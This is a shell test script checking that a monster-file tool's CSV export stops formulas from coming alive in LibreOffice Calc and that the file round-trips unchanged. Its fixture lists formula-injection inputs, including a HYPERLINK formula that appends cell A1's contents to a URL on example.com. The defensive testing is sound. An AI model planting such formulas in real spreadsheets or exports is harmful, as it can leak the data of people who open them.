#!/bin/sh
# A monster file whose texts begin as formulas do, exported to CSV, opened by
# LibreOffice Calc (headless, with a profile and HOME of its own), saved as
# CSV again and imported back: no cell of the sheet is a formula, and the
# monster file comes back byte for byte. The same export with --raw does
# give formulas, so the sheet is looked at where it matters.
set -eu
vmobs=$1
scratch=$(mktemp -d)
trap 'rm -rf "$scratch"' EXIT
cd "$scratch"
mkdir home runtime
export HOME="$scratch/home" XDG_RUNTIME_DIR="$scratch/runtime" XDG_CONFIG_HOME="$scratch/home/.config" \
  XDG_CACHE_HOME="$scratch/home/.cache" XDG_DATA_HOME="$scratch/home/.local/share"
content() {
    python3 -c 'import sys, zipfile; sys.stdout.write(zipfile.ZipFile(sys.argv[1]).read("content.xml").decode())' "$1"
}
calc() {
    soffice -env:UserInstallation="file://$scratch/profile" --headless --norestore "$@" >/dev/null 2>&1
}

cat > rows.json <<'ROWS'
[
  {"number": 1, "name": "=HYPERLINK(\"http://example.com/?x=\"&A1,\"Click\")"},
  {"number": 2, "name": "=1+1", "weapon": "+5 Sword"},
  {"number": 3, "name": "-2", "death": "-- and so it ends"},
  {"number": 4, "name": "@SUM(1,2)"},
  {"number": 5, "name": "'quoted", "weapon": "''twice"},
  {"number": 6, "name": "=A1", "death": "=\"a\"&\"b\""}
]
ROWS
"$vmobs" -f vmobs.dat import --create rows.json >/dev/null
cp vmobs.dat before.dat

"$vmobs" -f vmobs.dat export -o monsters.csv
"$vmobs" -f vmobs.dat export --raw -o raw.csv
mkdir ods back
calc --convert-to ods --infilter="CSV:44,34,76,1" --outdir ods monsters.csv raw.csv
test -f ods/monsters.ods && test -f ods/raw.ods || { echo "LibreOffice made no sheet"; exit 1; }
content ods/raw.ods | grep -q 'table:formula' || { echo "the raw export gave no formula: the check sees nothing"; exit 1; }
if content ods/monsters.ods | grep -o 'table:formula="[^"]*"'; then
    echo "a cell of the exported table is a formula"; exit 1
fi

calc --convert-to "csv:Text - txt - csv (StarCalc):44,34,76,1" --outdir back ods/monsters.ods
test -f back/monsters.csv || { echo "LibreOffice wrote no CSV"; exit 1; }
out=$("$vmobs" -f vmobs.dat import back/monsters.csv)
[ "$out" = "vmobs.dat: nothing to change; the file is as it was" ] || { echo "import said: $out"; exit 1; }
cmp before.dat vmobs.dat || { echo "the monster file changed"; exit 1; }
echo "no formula in the sheet; the file back byte for byte through LibreOffice"
